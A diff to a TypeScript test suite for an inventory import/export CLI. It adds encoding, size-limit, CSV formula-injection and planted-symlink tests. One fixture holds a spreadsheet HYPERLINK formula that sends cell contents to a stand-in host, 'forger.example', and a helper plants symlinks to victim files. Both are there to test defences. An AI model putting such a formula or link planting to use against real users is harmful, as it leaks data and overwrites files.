@@ -4,9 +4,17 @@
  * as a spreadsheet types them (figures and the number 10086 as numbers, 库存金额 as formulas).
  */
 import Database from 'better-sqlite3';
-import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import {
+  mkdtempSync,
+  readdirSync,
+  readFileSync,
+  rmSync,
+  symlinkSync,
+  writeFileSync,
+} from 'node:fs';
 import { tmpdir } from 'node:os';
 import { dirname, join } from 'node:path';
+import { parse } from 'csv-parse/sync';
 
 import { ApiPaths } from '../../app/net/apiPaths';
 import { runAdmin } from '../admin';
@@ -17,7 +25,7 @@ import { newTestDatabase, testEngine, type TestDatabase } from '../testing/testD
 import { BULK_FROM } from './catalogue';
 import { adminContext } from './context';
 import { HEADERS } from './rowFormat';
-import { csvText } from './table';
+import { csvText, MAX_ROW_CHARS } from './table';
 
 const FIXTURES = join(__dirname, 'fixtures');
 
@@ -412,6 +420,26 @@ describe('bad rows', () => {
       '商品"OK001"在第2行没有规格编码，本行不能按规格填写',
     ],
     ['a NUL in a name', '门店仓,服装,B013,癸\u0000,,,,,1,1,0,', '商品名称含有无效字符'],
+    [
+      'a name over its limit',
+      `门店仓,服装,B014,${'长'.repeat(201)},,,,,1,1,0,`,
+      '商品名称过长（201个字符），最多200个字符',
+    ],
+    [
+      'a warehouse name over its limit',
+      `${'仓'.repeat(61)},服装,B015,子,,,,,1,1,0,`,
+      '仓库过长（61个字符），最多60个字符',
+    ],
+    [
+      'a category name over its limit',
+      `门店仓,服装/${'类'.repeat(61)},B016,丑,,,,,1,1,0,`,
+      '分类名称过长（61个字符），每级最多60个字符',
+    ],
+    [
+      'a barcode over its limit',
+      `门店仓,服装,B017,寅,,,,${'6'.repeat(65)},1,1,0,`,
+      '条码过长（65个字符），最多64个字符',
+    ],
   ];
   const lines = [
     header,
@@ -515,12 +543,214 @@ describe('bad rows', () => {
         Buffer.from(',3\n'),
       ]),
     );
-    const reply = await run('import', file, '--company', String(shop.compId));
+    const unasked = await run('import', file, '--company', String(shop.compId));
+    expect(unasked.code).toBe(1);
+    expect(unasked.err[0]).toContain('请加 --encoding gb18030');
+    expect(await warehouseIds(shop)).toEqual({ 默认仓库: expect.any(Number) });
+    const reply = await run(
+      'import',
+      file,
+      '--company',
+      String(shop.compId),
+      '--encoding',
+      'gb18030',
+    );
     expect(reply).toMatchObject({ code: 0, err: [] });
+    expect(reply.out).toContain('文件按GB18030编码读取');
     const wh = await warehouseIds(shop);
     expect(await goodsList(shop, wh['门店仓'])).toEqual([
       expect.objectContaining({ outerid: 'GB1', title: '国标', factstock: 3 }),
     ]);
+  });
+});
+
+describe('files that are not what they say', () => {
+  const utf8 = Buffer.from('warehouse,outerid,title\n杭州总仓,EN1,标题\n');
+  // The first byte of 杭 left out: not UTF-8, yet every byte pair is some GB18030 character.
+  const strayByte = Buffer.concat([utf8.subarray(0, 24), utf8.subarray(25)]);
+  const neither = Buffer.concat([
+    Buffer.from('warehouse,outerid,title\nW,EN2,T'),
+    Buffer.from([0xff, 0x0a]),
+  ]);
+  const gb = Buffer.concat([
+    Buffer.from('warehouse,outerid,title\nW,EN3,'),
+    Buffer.from([0xb9, 0xfa, 0xb1, 0xea]), // 国标
+    Buffer.from('\n'),
+  ]);
+  const bom = Buffer.concat([Buffer.from([0xef, 0xbb, 0xbf]), utf8]);
+
+  it.each<[string, Buffer, string[], string]>([
+    [
+      'a UTF-8 file with a stray byte',
+      strayByte,
+      [],
+      '文件第2行不是有效的UTF-8编码，未导入任何内容。若文件是GB18030编码',
+    ],
+    [
+      'a file of neither encoding',
+      neither,
+      [],
+      '文件第2行不是有效的UTF-8编码，第2行也不是有效的GB18030编码',
+    ],
+    [
+      'a GB18030 file read as UTF-8',
+      gb,
+      ['--encoding', 'utf8'],
+      '文件第2行不是有效的UTF-8编码，未导入任何内容',
+    ],
+    [
+      'a file of neither read as GB18030',
+      neither,
+      ['--encoding', 'gb18030'],
+      '文件第2行不是有效的GB18030编码',
+    ],
+    [
+      'a UTF-8 file with its mark read as GB18030',
+      bom,
+      ['--encoding', 'gb18030'],
+      '是UTF-8文件：请去掉 --encoding gb18030',
+    ],
+    [
+      'an encoding the import does not read',
+      utf8,
+      ['--encoding', 'latin1'],
+      '--encoding 只能是 utf8 或 gb18030',
+    ],
+  ])('refuses %s, writing nothing', async (_case, bytes, options, message) => {
+    const shop = await newCompany(`编码拒绝${_case}`);
+    const before = await catalogueOf(shop.compId);
+    const file = join(service.dir, 'encoding.csv');
+    writeFileSync(file, bytes);
+    const reply = await run('import', file, '--company', String(shop.compId), ...options);
+    expect(reply.code).toBe(1);
+    expect(reply.err).toEqual([expect.stringContaining(message)]);
+    expect(await catalogueOf(shop.compId)).toEqual(before);
+  });
+
+  it('reads a UTF-8 file, with or without its mark, as UTF-8 unasked or asked', async () => {
+    const shop = await newCompany('编码UTF8');
+    for (const [bytes, options] of [
+      [utf8, []],
+      [bom, ['--encoding', 'utf8']],
+    ] as const) {
+      writeFileSync(join(service.dir, 'utf8.csv'), bytes);
+      const reply = await run('import', 'utf8.csv', '--company', String(shop.compId), ...options);
+      expect(reply).toMatchObject({ code: 0, err: [] });
+      expect(reply.out).not.toContain('文件按GB18030编码读取');
+    }
+    const wh = await warehouseIds(shop);
+    expect((await goodsList(shop, wh['杭州总仓'])).map((item) => item.title)).toEqual(['标题']);
+  });
+
+  it('refuses a row longer than any row of the format as soon as it is read', async () => {
+    const shop = await newCompany('超长行');
+    const before = await catalogueOf(shop.compId);
+    // One cell of a megabyte, and more rows after it.
+    const text = `outerid,title\nOK1,好\nBIG,${'大'.repeat(1_000_000)}\nOK2,好\n`;
+    const reply = await run('import', scratch('long.csv', text), '--company', String(shop.compId));
+    expect(reply.code).toBe(1);
+    expect(reply.err).toEqual([`第3行过长：一行最多${MAX_ROW_CHARS}个字符，未导入任何内容`]);
+    expect(await catalogueOf(shop.compId)).toEqual(before);
+  });
+
+  it('refuses a file over LEDROVA_IMPORT_MAX_BYTES before reading it', async () => {
+    const shop = await newCompany('超大文件');
+    const text = `outerid,title\n${Array.from({ length: 40 }, (_, i) => `N${i},名${i}`).join('\n')}\n`;
+    const file = scratch('big.csv', text);
+    const size = Buffer.byteLength(text);
+    const saved = process.env.LEDROVA_IMPORT_MAX_BYTES;
+    process.env.LEDROVA_IMPORT_MAX_BYTES = String(size - 1);
+    try {
+      const reply = await run('import', file, '--company', String(shop.compId));
+      expect(reply.code).toBe(1);
+      expect(reply.err[0]).toContain(`文件有${size}字节，超过导入上限${size - 1}字节`);
+      process.env.LEDROVA_IMPORT_MAX_BYTES = String(size);
+      expect((await run('import', file, '--company', String(shop.compId))).code).toBe(0);
+    } finally {
+      if (saved === undefined) delete process.env.LEDROVA_IMPORT_MAX_BYTES;
+      else process.env.LEDROVA_IMPORT_MAX_BYTES = saved;
+    }
+  });
+});
+
+describe('texts a spreadsheet would run as formulas', () => {
+  // Each text column once, and a text that already starts with the apostrophe.
+  const formulas = {
+    warehouse: '@仓库',
+    category: '+分类/=子类',
+    outerid: '-5',
+    title: '=HYPERLINK("http://forger.example/?"&A1,"点我")',
+    skuOuterid: '=1+1',
+    subtitle: "'=写有撇号",
+    subtitle1: '\u0009制表',
+    barcode: '-690000',
+  };
+  // Written raw, as a shop's own file holds them; the text with an apostrophe as the export
+  // writes it, after one more.
+  const raw = [
+    'warehouse,category,outerid,title,sku_outerid,subtitle,subtitle1,barcode,unit_cost,stock',
+    `${formulas.warehouse},${formulas.category},${formulas.outerid},"${formulas.title.replace(/"/g, '""')}",${formulas.skuOuterid},'${formulas.subtitle},${formulas.subtitle1},${formulas.barcode},1.5,3`,
+    // A goods number that is a negative figure as text, and figures as numbers.
+    '@仓库,,-7,"-1",,,,,0.25,0.5',
+  ].join('\n');
+
+  it.each(['formulas.csv', 'formulas.xlsx'])(
+    'go through %s unchanged and are never cells that compute',
+    async (name) => {
+      const shop = await newCompany(`公式${name}`);
+      const first = await run(
+        'import',
+        scratch('formulas-in.csv', `${raw}\n`),
+        '--company',
+        String(shop.compId),
+      );
+      expect(first.code).toBe(0);
+      const stored = await service.db.get<{ title: string; subtitle: string; subtitle1: string }>(
+        'SELECT g.subtitle, g.subtitle1, i.title FROM goods g JOIN goods i ON i.id = g.pid WHERE g.company_id = ? AND g.outer_id = ?',
+        [shop.compId, formulas.skuOuterid],
+      );
+      // What the file said, read as text (a leading tab is trimmed as any invisible edge is).
+      expect(stored).toEqual({
+        title: formulas.title,
+        subtitle: formulas.subtitle,
+        subtitle1: '制表',
+      });
+
+      expect((await run('export', '--company', String(shop.compId), '--out', name)).code).toBe(0);
+      if (name.endsWith('.csv')) {
+        const cells = (
+          parse(readFileSync(join(service.dir, name), 'utf8'), { bom: true }) as string[][]
+        ).slice(1);
+        for (const cell of cells.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
+        expect(cells[0]).toEqual([
+          "'@仓库",
+          "'+分类/=子类",
+          "'-5",
+          `'${formulas.title}`,
+          "'=1+1",
+          "''=写有撇号",
+          '制表',
+          "'-690000",
+          '1.5',
+          '3',
+          '0',
+          '4.50',
+        ]);
+        // Figures are numbers, never guarded; a text that reads as one is.
+        expect(cells[1].slice(2, 4)).toEqual(["'-7", "'-1"]);
+        expect(cells[1].slice(8, 10)).toEqual(['0.25', '0.5']);
+      }
+      const before = await catalogueOf(shop.compId);
+      const again = await run('import', name, '--company', String(shop.compId));
+      expect(again.out[0]).toContain('没有需要修改的内容');
+      expect(await catalogueOf(shop.compId)).toEqual(before);
+    },
+  );
+
+  it('guards text cells only: a negative figure stays a number', () => {
+    expect(csvText(['a', 'b', 'c'], [[-1.5, '-1.5', "'x"]])).toBe(
+      "\ufeffa,b,c\r\n-1.5,'-1.5,'x\r\n",
+    );
   });
 });
 
@@ -587,8 +817,56 @@ describe('export', () => {
   });
 });
 
+/** Links planted beside `file` under the names a writer might use, each to a victim file. */
+function plantLinks(file: string, suffixes: readonly string[]): () => string[] {
+  const victims = suffixes.map((suffix, index) => {
+    const victim = join(service.dir, `victim-${index}.txt`);
+    writeFileSync(victim, 'victim');
+    symlinkSync(victim, `${file}${suffix}`);
+    return victim;
+  });
+  return () => victims.map((victim) => readFileSync(victim, 'utf8'));
+}
+
+describe('export and backup write only files of their own', () => {
+  it.each(['planted.csv', 'planted.xlsx'])(
+    'leaves a link planted beside %s alone',
+    async (name) => {
+      const file = join(service.dir, name);
+      const victims = plantLinks(file, ['.partial']);
+      const reply = await run('export', '--company', DEMO_COMPANY_NAME, '--out', name);
+      expect(reply.code).toBe(0);
+      expect(victims()).toEqual(['victim']);
+      expect(readFileSync(file).length).toBeGreaterThan(100);
+      // Nothing of the writing is left beside it.
+      expect(readdirSync(service.dir).filter((entry) => entry.startsWith(`.${name}`))).toEqual([]);
+    },
+  );
+});
+
 describe('backup', () => {
   const sqliteOnly = testEngine === 'sqlite' ? it : it.skip;
+
+  sqliteOnly(
+    'writes through no link planted beside the backup, nor reads one into it',
+    async () => {
+      const file = join(service.dir, 'planted.sqlite');
+      const suffixes = ['.partial', '.partial-journal', '.partial-wal', '.partial-shm'];
+      const victims = plantLinks(file, suffixes);
+      const reply = await run('backup', 'planted.sqlite');
+      expect(reply).toMatchObject({ code: 0, err: [] });
+      expect(victims()).toEqual(suffixes.map(() => 'victim'));
+      const copy = new Database(file, { readonly: true });
+      try {
+        expect(copy.pragma('integrity_check', { simple: true })).toBe('ok');
+      } finally {
+        copy.close();
+      }
+      expect(
+        readdirSync(service.dir).filter((entry) => entry.startsWith('.ledrova-backup-')),
+      ).toEqual([]);
+    },
+  );
 
   sqliteOnly('copies the database while the service writes, whole', async () => {
     const operator = await service.login(OPERATOR);
